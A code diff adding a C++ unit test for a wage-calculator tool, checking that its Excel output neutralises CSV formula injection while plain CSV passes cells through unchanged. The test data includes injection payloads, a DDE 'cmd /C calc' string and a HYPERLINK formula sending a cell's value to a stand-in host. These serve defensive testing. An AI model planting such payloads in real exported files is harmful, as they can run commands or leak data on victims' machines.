@@ -141,4 +141,56 @@ TEST_F(CalcSpreadsheet, EncodingsAtTheFileJsonLinesAlwaysUtf8) {
     EXPECT_EQ(unwritable.status, 2);
 }
 
+TEST_F(CalcSpreadsheet, ExcelOutputKeepsWhatExcelWouldTakeForAFormulaAsTextPlainCsvAsItCame) {
+    // A passed-through cell as it comes in, and as --excel writes it (OWASP on CSV injection):
+    // an apostrophe before =, +, -, @, tab or CR first, unless German Excel reads a number.
+    const struct {
+        std::string cell, excel;
+    } cases[] = {
+        {"=1+1", "'=1+1"},
+        {"=HYPERLINK(\"http://example.org/?\"&A1;\"Lohn\")", "'=HYPERLINK(\"http://example.org/?\"&A1;\"Lohn\")"},
+        {"@A1", "'@A1"},
+        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "'\r=1"},
+        {"-200.00", "'-200.00"},  // no number with the decimal comma
+        {"-1.00,0", "'-1.00,0"},
+        {"-", "'-"},
+        {"-200", "-200"},
+        {"-200,00", "-200,00"},
+        {"-4.000,00", "-4.000,00"},
+        {"+1.234.567", "+1.234.567"},
+        {"-,5", "-,5"},
+        {"a=1", "a=1"},
+        {" =1", " =1"},
+    };
+    std::string input = "tax_class;gross_wage;=Name;-note\r\n";
+    for (const auto& c : cases) {
+        std::string quoted = "\"";
+        for (char ch : c.cell) quoted += ch == '"' ? std::string("\"\"") : std::string(1, ch);
+        input += "1;4000;" + quoted + "\";x\r\n";
+    }
+    const CliRun excel = calc(input, {"--excel"});
+    ASSERT_EQ(excel.status, 0) << excel.err;
+    cli::CsvDialect semicolons;
+    semicolons.delimiter = ';';
+    const std::vector<Record> rows = csv_records(excel.out, semicolons);
+    ASSERT_EQ(rows.size(), std::size(cases));
+    for (std::size_t k = 0; k < rows.size(); ++k) {
+        EXPECT_EQ(rows[k].at("'=Name"), cases[k].excel) << cases[k].cell;
+        EXPECT_EQ(rows[k].at("'-note"), "x");
+        EXPECT_EQ(rows[k].at("net_wage"), "2364,63");
+    }
+
+    // Plain CSV, the decimal comma too, passes every byte through.
+    for (const std::vector<std::string>& options : {std::vector<std::string>{}, {"--decimal-comma"}}) {
+        const CliRun plain = calc(input, options);
+        ASSERT_EQ(plain.status, 0) << plain.err;
+        const std::vector<Record> same = csv_records(plain.out, semicolons);
+        ASSERT_EQ(same.size(), std::size(cases));
+        for (std::size_t k = 0; k < same.size(); ++k) EXPECT_EQ(same[k].at("=Name"), cases[k].cell);
+    }
+}
+
 }  // namespace
